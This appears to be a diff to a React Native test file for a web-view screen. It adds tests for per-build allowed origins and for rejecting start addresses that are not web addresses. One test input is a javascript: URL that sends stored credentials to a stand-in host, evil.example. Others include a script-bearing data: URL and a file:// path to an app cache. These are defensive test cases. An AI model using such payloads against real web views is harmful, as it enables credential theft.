@@ -4,7 +4,10 @@ import { PaperProvider } from 'react-native-paper';
 import { TestPushService } from '../../../../test_support/api_client_harness';
 import { RecordingNavigator } from '../../../../test_support/recording_navigator';
 import { testFlavor } from '../../../../test_support/test_flavor';
+import { Logger } from '../../../common/utils/logger/logger';
+import type { LogEvent } from '../../../common/utils/logger/log_event';
 import { createMemoryPlatform } from '../../../platform/memory_platform';
+import type { Flavor } from '../../environment/flavor';
 import { registerCoreServices } from '../../app/core_services';
 import type { PageInfo } from '../../common/bindings/navigator';
 import { AppContext, RouteScopeContext } from '../../common/bindings/route_scope';
@@ -13,12 +16,15 @@ import { PushService } from '../../services/push/push_service';
 import { toScreenWithUrl, toScreenWithWebView } from './web_view_page';
 
 /** Opens the screen as a feature would and shows the route the navigator was given. */
-async function show(open: (pusher: { push: (page: PageInfo, args: unknown) => void }) => void) {
+async function show(
+  open: (pusher: { push: (page: PageInfo, args: unknown) => void }) => void,
+  flavor: Partial<Flavor> = { webContextOrigins: ['https://forms.district.example'] },
+) {
   const platform = createMemoryPlatform({ http: { send: () => new Promise<never>(() => {}) } });
   const locator = new ServiceLocator((callback) => setTimeout(callback, 0));
   const navigator = new RecordingNavigator();
   locator.put(new TestPushService(), { as: [PushService] });
-  await registerCoreServices({ locator, navigator, flavor: testFlavor(), platform });
+  await registerCoreServices({ locator, navigator, flavor: testFlavor(flavor), platform });
 
   const pushed: { page: PageInfo; args: unknown }[] = [];
   open({ push: (page, args) => pushed.push({ page, args }) });
@@ -44,8 +50,8 @@ async function show(open: (pusher: { push: (page: PageInfo, args: unknown) => vo
   return { page, args, locator };
 }
 
-const pushAndShow = (url: string, options: { title?: string } = {}) =>
-  show((pusher) => toScreenWithUrl(pusher, url, true, options));
+const pushAndShow = (url: string, options: { title?: string } = {}, flavor?: Partial<Flavor>) =>
+  show((pusher) => toScreenWithUrl(pusher, url, true, options), flavor);
 
 describe('WebViewScreen', () => {
   it('is pushed under its own route with the URL and the context flag', async () => {
@@ -91,5 +97,34 @@ describe('WebViewScreen', () => {
     expect(script).toContain('"https://forms.district.example"');
     expect(script).toContain('app_context');
     expect(screen.getByTestId('web-view').props.mixedContentMode).toBe('never');
+  });
+
+  it('gives a page of a host the build does not list no context', async () => {
+    await pushAndShow('https://forms.district.example/f/1', {}, { webContextOrigins: [] });
+    const view = screen.getByTestId('web-view');
+    expect(view.props.injectedJavaScriptBeforeContentLoaded as string).not.toContain('app_context');
+    expect(view.props.mixedContentMode).toBe('always');
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.example/?" + localStorage.getItem("credentials"))',
+    'data:text/html,<script>parent.document.title = "x"</script>',
+    'file:///data/user/0/app/files/olv_cache/Default.json',
+    'not a url',
+  ])('opens nothing for a start address that is not a web address: %s', (url) => {
+    const pushed: unknown[] = [];
+    const logged: string[] = [];
+    const listen = (event: LogEvent) => logged.push(event.message);
+    Logger.addListener(listen);
+    try {
+      toScreenWithUrl({ push: (page) => pushed.push(page) }, url, true, { title: 'Form' });
+    } finally {
+      Logger.removeListener(listen);
+    }
+    expect(pushed).toEqual([]);
+    // One line says why, and it does not carry the address.
+    expect(logged).toHaveLength(1);
+    expect(logged[0]).toContain('not a web address');
+    expect(logged[0]).not.toContain(url.slice(url.indexOf(':') + 1, url.indexOf(':') + 12));
   });
 });
